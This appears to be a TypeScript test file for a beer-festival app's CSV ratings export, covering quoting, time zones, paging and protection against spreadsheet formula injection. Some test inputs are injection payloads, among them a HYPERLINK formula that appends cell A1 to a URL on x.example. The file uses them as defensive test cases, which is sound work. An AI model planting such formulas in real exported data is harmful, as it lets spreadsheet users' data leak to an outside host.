/*
 * Checks how values become CSV text, first field by field and then through the console's own
 * download. The small cases call the formatting functions directly. The export test submits
 * ratings to a test app, signs an organiser in, downloads the file and reads it back with a small
 * parser, so that it compares stored values and not their quoting. The time cases change the
 * process's TZ variable, which is put back after each of them. The last test reads the store's
 * rating iterator without the console.
 */
import { afterEach, describe, expect, it } from 'vitest';
import { ConsoleClient } from '../test/console-client';
import { festival, festivalFile, type Identity, makeApp } from '../test/helpers';
import { addOrganiser } from './accounts';
import { csvField, csvLine, localTimestamp } from './csv';

describe('CSV fields', () => {
  it.each([
    ['plain', 'Harbor Pale Ale', 'Harbor Pale Ale'],
    ['a comma', 'Salt, Pepper', '"Salt, Pepper"'],
    ['quotes', 'The "Big" One', '"The ""Big"" One"'],
    ['a line feed', 'Two\nlines', '"Two\nlines"'],
    ['a carriage return', 'Two\r\nlines', '"Two\r\nlines"'],
    ['only a quote', '"', '""""'],
    ['empty', '', ''],
    ['a number', 42, '42'],
  ])('writes %s as a spreadsheet reads it', (_case, value, written) => {
    expect(csvField(value)).toBe(written);
  });

  // The apostrophe is added before the need for quotes is decided, so it stands inside them. A tab
  // alone asks for no quotes while a carriage return does, hence the two forms for otherwise equal
  // text. The signs matter only at the start of a name.
  it.each([
    [
      'a formula',
      '=HYPERLINK("http://x.example/?"&A1,"Open")',
      `"'=HYPERLINK(""http://x.example/?""&A1,""Open"")"`,
    ],
    ['a sum', '=1+2', "'=1+2"],
    ['a leading plus', '+31 Brewing', "'+31 Brewing"],
    ['a leading minus', '-2+3', "'-2+3"],
    ['a leading at', '@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['a leading tab', '\t=1+2', "'\t=1+2"],
    ['a leading carriage return', '\r=1+2', `"'\r=1+2"`],
    ['an equals sign inside', 'Ale = Beer', 'Ale = Beer'],
    ['a hyphen inside', 'Double-Dry IPA', 'Double-Dry IPA'],
  ])('keeps a name with %s as text', (_case, value, written) => {
    expect(csvField(value)).toBe(written);
  });

  it('ends each line with CRLF', () => {
    expect(csvLine(['a', 'b,c', 3])).toBe('a,"b,c",3\r\n');
  });
});

describe('times', () => {
  const zone = process.env.TZ;
  afterEach(() => {
    // Assigning undefined to an environment variable would store the text "undefined", so a
    // variable that was unset has to be deleted.
    if (zone === undefined) delete process.env.TZ;
    else process.env.TZ = zone;
  });

  // The zones that are not whole hours away test the minutes of the offset. St. John's is 150
  // minutes west, which must become -02:30: the sign is taken apart from the amount, since
  // rounding -2.5 hours down would give -3.
  it.each([
    ['UTC', '2025-06-14T13:05:09.120+00:00'],
    ['Europe/Berlin', '2025-06-14T15:05:09.120+02:00'],
    ['America/New_York', '2025-06-14T09:05:09.120-04:00'],
    ['America/St_Johns', '2025-06-14T10:35:09.120-02:30'],
    ['Asia/Kathmandu', '2025-06-14T18:50:09.120+05:45'],
  ])('are written in the server zone %s with their UTC offset', (tz, written) => {
    process.env.TZ = tz;
    const instant = Date.UTC(2025, 5, 14, 13, 5, 9, 120);
    expect(localTimestamp(instant)).toBe(written);
    expect(Date.parse(written)).toBe(instant);
  });

  it('follow the zone across a change of offset', () => {
    process.env.TZ = 'Europe/Berlin';
    expect(localTimestamp(Date.UTC(2025, 0, 14, 13, 0, 0))).toBe('2025-01-14T14:00:00.000+01:00');
  });
});

/** Reads CSV text back by the same rules, to check that the export parses to what was stored. */
function parseCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let field = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i]!;
    if (quoted) {
      // Inside quotes a doubled quote stands for one; the extra step of i skips its partner, which
      // would otherwise close the field.
      if (c === '"' && text[i + 1] === '"') {
        field += '"';
        i++;
      } else if (c === '"') quoted = false;
      else field += c;
    } else if (c === '"') quoted = true;
    else if (c === ',') {
      row.push(field);
      field = '';
    } else if (c === '\r' && text[i + 1] === '\n') {
      // A row is stored only at its CRLF, so text after the last one is dropped: an export without
      // its final line end would come out a row short.
      row.push(field);
      rows.push(row);
      row = [];
      field = '';
      i++;
    } else field += c;
  }
  return rows;
}

it('exports every rating, names with quotes, commas and line breaks intact', async () => {
  const file = festivalFile(2);
  const beers = file.beer as { name: string; producer_name: string }[];
  beers[0]!.name = 'The "Big", Bold\nOne';
  beers[0]!.producer_name = 'Smith, Jones & Co';
  (file.food as { name: string }[])[0]!.name = '=HYPERLINK("http://x.example","Pretzel")';
  const t = await makeApp({ festival: festival(file) });
  const started = Date.now();
  try {
    const users = [await t.register('d1'), await t.register('d2')];
    await t.call('submit-rating', { item_id: '1', item_type: '1', rating: '5' }, users[0]);
    await t.call('submit-rating', { item_id: '101', item_type: '2', rating: '2' }, users[0]);
    await t.call('submit-rating', { item_id: '1', item_type: '1', rating: '3' }, users[1]);
    await addOrganiser(t.app.store.console, 'ann', 'correct horse battery');
    const client = new ConsoleClient(t.app);
    await client.signIn('ann', 'correct horse battery');
    const res = await client.get('/organiser/ratings.csv');
    expect(res.status).toBe(200);
    expect(res.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(res.headers['content-disposition']).toMatch(
      /^attachment; filename="tappora-ratings-\d{4}-\d\d-\d\d\.csv"$/,
    );
    const rows = parseCsv(res.body);
    expect(rows[0]).toEqual(['rated_at', 'user_id', 'item_type', 'item_id', 'name', 'producer', 'rating']);
    // The time column is cut off because its value cannot be known beforehand; it is checked by
    // itself below. The rows are looked up without regard to their order.
    const body = rows.slice(1).map((r) => r.slice(1));
    expect(body).toHaveLength(3);
    expect(body).toContainEqual([
      users[0]!.user_id,
      'beer',
      '1',
      'The "Big", Bold\nOne',
      'Smith, Jones & Co',
      '5',
    ]);
    // The apostrophe survives the reading back, since it is part of the field's text, unlike the
    // quotes around it.
    expect(body).toContainEqual([
      users[0]!.user_id,
      'food',
      '101',
      `'=HYPERLINK("http://x.example","Pretzel")`,
      'Cart',
      '2',
    ]);
    expect(body).toContainEqual([
      users[1]!.user_id,
      'beer',
      '1',
      'The "Big", Bold\nOne',
      'Smith, Jones & Co',
      '3',
    ]);
    for (const [ratedAt] of rows.slice(1)) {
      expect(ratedAt).toMatch(/^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d\.\d{3}[+-]\d\d:\d\d$/);
      expect(Date.parse(ratedAt!)).toBeGreaterThanOrEqual(started - 1000);
      expect(Date.parse(ratedAt!)).toBeLessThanOrEqual(Date.now() + 1000);
    }
  } finally {
    await t.close();
  }
});

it('pages through a long export without losing or repeating a rating', async () => {
  const t = await makeApp();
  try {
    const users: Identity[] = [];
    for (let i = 0; i < 7; i++) users.push(await t.register(`d${i}`));
    for (const [i, u] of users.entries()) {
      for (const item of ['1', '2', '3'])
        await t.call('submit-rating', { item_id: item, item_type: '1', rating: String((i % 5) + 1) }, u);
    }
    const seen: string[] = [];
    for await (const r of t.app.store.console.ratings(4)) seen.push(`${r.userId}/${r.itemId}`);
    expect(seen).toHaveLength(21);
    // The count alone is not enough: 20 different ratings with one of them repeated would also
    // make 21, and only the set would show it.
    expect(new Set(seen).size).toBe(21);
  } finally {
    await t.close();
  }
});
